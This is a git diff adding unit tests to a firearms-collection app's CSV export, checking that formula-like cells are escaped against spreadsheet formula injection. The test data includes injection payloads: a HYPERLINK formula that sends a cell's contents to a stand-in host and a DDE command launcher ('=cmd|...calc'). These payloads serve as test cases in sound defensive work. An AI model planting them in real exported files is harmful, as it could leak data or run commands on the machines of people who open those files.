@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { AMMO_HEADER_MAP, collectionCsv, HEADER_MAP, norm, parseCsv, rowsToAmmo, rowsToFirearms } from '../../../src/ui/reports';
+import { AMMO_HEADER_MAP, collectionCsv, csvCell, HEADER_MAP, norm, parseCsv, rowsToAmmo, rowsToFirearms } from '../../../src/ui/reports';
 import type { FirearmRow } from '../../../src/shared/records';
 import { firearmRow } from '../fixtures/firearms';
 
@@ -227,6 +227,30 @@ describe('collectionCsv', () => {
     expect(rows[1][15]).toBe(value);
     expect(rows[1][16]).toBe(value);
     expect(rows[1]).toHaveLength(22);
+  });
+
+  it.each([
+    ['a formula', '=1+1', "'=1+1"],
+    ['a HYPERLINK that sends a cell away', '=HYPERLINK("http://x.example/?"&A1,"go")', `"'=HYPERLINK(""http://x.example/?""&A1,""go"")"`],
+    ['a plus', '+1+cmd', "'+1+cmd"],
+    ['a minus', '-2+3', "'-2+3"],
+    ['an at sign', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['a leading tab', '\t=1', "'\t=1"],
+    ['a leading carriage return', '\r=1', `"'\r=1"`],
+    ['an apostrophe before a formula', "'=1", "''=1"],
+    ['a plain apostrophe', "'90s carbine", "'90s carbine"],
+    ['a negative amount', '-12.50', '-12.50'],
+    ['a sign in the middle', 'A=B+C', 'A=B+C'],
+  ])('writes a cell with %s so no spreadsheet runs it, and reads it back unchanged', (_label, value, written) => {
+    const text = collectionCsv([firearm({ notes: value })]);
+    expect(text.split('\n')[1].endsWith(`,${written}`)).toBe(true);
+    expect(parseCsv(text)[1][16]).toBe(value);
+    expect(rowsToFirearms(parseCsv(text)).items[0].notes).toBe(value.trim()); // the import trims every cell
+  });
+
+  it('guards every other CSV (the bound book) through the same cell writer', () => {
+    expect(csvCell('=cmd|"/C calc"!A0')).toBe(`"'=cmd|""/C calc""!A0"`);
+    expect(csvCell(-3)).toBe('-3');
   });
 
   it('round-trips through the import without the round count', () => {
